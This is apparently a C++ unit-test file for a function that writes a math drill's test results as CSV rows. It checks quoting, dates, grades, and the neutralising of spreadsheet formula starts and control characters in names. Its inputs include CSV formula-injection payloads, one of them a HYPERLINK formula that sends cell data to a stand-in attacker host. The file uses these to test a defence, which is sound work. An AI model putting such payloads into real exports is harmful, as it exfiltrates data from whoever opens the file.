/*
 * Checks append_csv_row against whole rows, byte for byte and CR LF included. Each case starts
 * from a block of facts that the test support reads into a LoggedTest. The first test changes one
 * field at a time from the defaults that its first case shows: Ann, limit 10, 18 right, 240
 * seconds, score 6, addition and subtraction. The second sets an oversized name after reading. The
 * third reuses one read test and swaps only its name, so its rows differ only in the name field.
 */
#include "progress/csv_rows.h"

#include <gtest/gtest.h>

#include <optional>
#include <string>

#include "tests/support/progress_files.h"
#include "tests/support/transcript.h"

namespace progress {
namespace {

using Block = testing_support::BlockFacts;

// A block of facts as logged, and the whole row that append_csv_row must write for it.
struct RowCase {
  Block block;
  std::string_view row;
};

TEST(CsvRowTest, WritesOneLineOfFactsPerTest) {
  // The cases cover several things: quoting with doubled quotes, and the '?' placeholder times
  // that give empty fields. They cover years of five digits and of two, the latter padded to four.
  // Operations are named in a fixed order whatever order their signs are logged in ("/x" gives
  // multiplication/division). Percent and grade follow from right out of 20: 18 gives 90 and A, 20
  // gives 100 and A+, 0 gives F. The rest are the widest 32-bit limit and score, elapsed times of
  // several lengths, and the review flag.
  const RowCase cases[] = {
      {.block = {},
       .row = "2026-12-08T10:00:00,2026-12-08T10:04:00,Ann,10,18,20,90,A,240,6,addition/"
              "subtraction,0\r\n"},
      // Quotes around a field with a comma or quotes, its quotes doubled.
      {.block = {.name = "a,\"b\"", .elapsed = "1e+06", .limit = "-3", .right = 0, .rating = "0"},
       .row = "2026-12-08T10:00:00,2026-12-08T10:04:00,\"a,\"\"b\"\"\",-3,0,20,0,F,1e+06,0,"
              "addition/subtraction,0\r\n"},
      {.block = {.name = "\"Jo\""},
       .row = "2026-12-08T10:00:00,2026-12-08T10:04:00,\"\"\"Jo\"\"\",10,18,20,90,A,240,6,addition/"
              "subtraction,0\r\n"},
      {.block = {.name = "O'Neil;Zoë"},
       .row = "2026-12-08T10:00:00,2026-12-08T10:04:00,\"O'Neil;Zoë\",10,18,20,90,A,240,6,addition/"
              "subtraction,0\r\n"},
      {.block = {.end = "??? ??? ?? ??:??:?? ????",
                 .start = "??? ??? ?? ??:??:?? ????",
                 .elapsed = "0",
                 .right = 20,
                 .rating = "2000"},
       .row = ",,Ann,10,20,20,100,A+,0,2000,addition/subtraction,0\r\n"},
      {.block = {.end = "Thu Jan 01 00:00:05   99", .start = "Tue Dec 08 10:00:00 12026"},
       .row = "12026-12-08T10:00:00,0099-01-01T00:00:05,Ann,10,18,20,90,A,240,6,addition/"
              "subtraction,0\r\n"},
      // The operations by their names, never by signs that a spreadsheet
      // would read as a formula.
      {.block = {.limit = "9", .signs = "x"},
       .row =
           "2026-12-08T10:00:00,2026-12-08T10:04:00,Ann,9,18,20,90,A,240,6,multiplication,0\r\n"},
      {.block = {.signs = "/x"},
       .row = "2026-12-08T10:00:00,2026-12-08T10:04:00,Ann,10,18,20,90,A,240,6,"
              "multiplication/division,0\r\n"},
      {.block = {.signs = "-"},
       .row = "2026-12-08T10:00:00,2026-12-08T10:04:00,Ann,10,18,20,90,A,240,6,subtraction,0\r\n"},
      // The widest numbers a block holds.
      {.block = {.limit = "-2147483648", .rating = "2147483647"},
       .row = "2026-12-08T10:00:00,2026-12-08T10:04:00,Ann,-2147483648,18,20,90,A,240,2147483647,"
              "addition/subtraction,0\r\n"},
      // Elapsed times of every length the reader takes, as logged.
      {.block = {.elapsed = "-9.22337e+18"},
       .row = "2026-12-08T10:00:00,2026-12-08T10:04:00,Ann,10,18,20,90,A,-9.22337e+18,6,"
              "addition/subtraction,0\r\n"},
      {.block = {.elapsed = "1.23457e+06"},
       .row = "2026-12-08T10:00:00,2026-12-08T10:04:00,Ann,10,18,20,90,A,1.23457e+06,6,"
              "addition/subtraction,0\r\n"},
      {.block = {.elapsed = "999999", .right = 19},
       .row = "2026-12-08T10:00:00,2026-12-08T10:04:00,Ann,10,19,20,95,A,999999,6,"
              "addition/subtraction,0\r\n"},
      {.block = {.elapsed = "-5", .right = 20},
       .row = "2026-12-08T10:00:00,2026-12-08T10:04:00,Ann,10,20,20,100,A+,-5,6,"
              "addition/subtraction,0\r\n"},
      {.block = {.signs = "+-x/"},
       .row = "2026-12-08T10:00:00,2026-12-08T10:04:00,Ann,10,18,20,90,A,240,6,"
              "addition/subtraction/multiplication/division,0\r\n"},
      // A review: its operations as a normal test's, and a 1 in the last
      // column.
      {.block = {.review = true},
       .row = "2026-12-08T10:00:00,2026-12-08T10:04:00,Ann,10,18,20,90,A,240,6,addition/"
              "subtraction,1\r\n"},
      {.block = {.limit = "9", .signs = "x/", .review = true},
       .row = "2026-12-08T10:00:00,2026-12-08T10:04:00,Ann,9,18,20,90,A,240,6,"
              "multiplication/division,1\r\n"},
  };
  // Each block must read as a test first, and a failed read prints the expected row so that the
  // case can be found.
  for (const RowCase& c : cases) {
    const std::optional<records::LoggedTest> test = testing_support::read_test(c.block);
    ASSERT_TRUE(test) << c.row;
    // A fresh string for each case, so the expectation sees exactly one row and no header.
    std::string out;
    append_csv_row(*test, &out);
    EXPECT_EQ(out, c.row);
  }
}

// The reader takes no name longer than the drill writes, but a row holds
// whatever name its test has, whole.
TEST(CsvRowTest, WritesANameLongerThanTheDrillWritesWhole) {
  // A thousand bytes, far more than the 256-byte buffer that holds the row's later fields. The
  // name goes into the output string through append_csv_name and not through that buffer, so it
  // must come out whole.
  const std::string name(1000, 'n');
  std::optional<records::LoggedTest> test = testing_support::read_test({});
  ASSERT_TRUE(test);
  // Set on the test after reading, so it never passes through the reader.
  test->name = name;
  std::string out;
  append_csv_row(*test, &out);
  EXPECT_EQ(out, "2026-12-08T10:00:00,2026-12-08T10:04:00," + name +
                     ",10,18,20,90,A,240,6,addition/subtraction,0\r\n");
}

// `name` is a std::string so that it can hold raw bytes such as 0xff, and `field` is the name
// field alone, spliced into a row that is otherwise fixed.
struct NameCase {
  std::string name;  // as logged
  std::string_view field;
};

TEST(CsvRowTest, WritesNamesThatAFormulaCouldStartWithAQuoteFirst) {
  // Example traces. "\tTab" starts with a formula character and gets the quote; it is then not
  // printable ASCII, so the terminal form shows the tab as '?', giving "'?Tab". "@SUM(1,1)" gets
  // the quote and is put in double quotes for its commas. " =1" starts with a space and is left
  // alone. In "=a;@b;c;-d" each part after ';' is guarded on its own, and ';' makes the field
  // quoted.
  const NameCase cases[] = {
      {.name = "=1+1", .field = "'=1+1"},
      {.name = "+1+1", .field = "'+1+1"},
      {.name = "-1+1", .field = "'-1+1"},
      {.name = "@SUM(1,1)", .field = "\"'@SUM(1,1)\""},
      {.name = "=HYPERLINK(\"http://evil.example/?x=\"&A1,\"Click\")",
       .field = "\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1,\"\"Click\"\")\""},
      {.name = "\tTab", .field = "'?Tab"},
      {.name = "\r=1", .field = "'?=1"},
      {.name = "-", .field = "'-"},
      {.name = "Ann-Marie", .field = "Ann-Marie"},
      {.name = "'=1", .field = "'=1"},  // a quote first already
      {.name = " =1", .field = " =1"},
      {.name = "\x1b[31m=1", .field = "?[31m=1"},
      {.name = "\xc2\x9b", .field = "?"},
      {.name = "\xe2\x80\xaeZed", .field = "?Zed"},
      {.name = "Bad\xff", .field = "Bad\uFFFD"},
      {.name = "Zoë", .field = "Zoë"},
      {.name = "Zoë,=x", .field = "\"Zoë,=x\""},
      // A spreadsheet that splits on ';' must keep the name in one cell.
      {.name = "x;=1+2;", .field = "\"x;'=1+2;\""},
      {.name = "=a;@b;c;-d", .field = "\"'=a;'@b;c;'-d\""},
      {.name = "a;b", .field = "\"a;b\""},
  };
  // One test is read with a negative limit and score and reused for every case. The "-5" and "-2"
  // in each row show that only the name field is guarded against formula starts.
  std::optional<records::LoggedTest> test =
      testing_support::read_test(Block{.limit = "-5", .rating = "-2"});
  ASSERT_TRUE(test);
  for (const NameCase& c : cases) {
    // Each case overwrites the name on the same test, so the rest of the row stays fixed.
    test->name = c.name;
    std::string out;
    append_csv_row(*test, &out);
    EXPECT_EQ(out, "2026-12-08T10:00:00,2026-12-08T10:04:00," + std::string(c.field) +
                       ",-5,18,20,90,A,240,-2,addition/subtraction,0\r\n");
  }
}

}  // namespace
}  // namespace progress
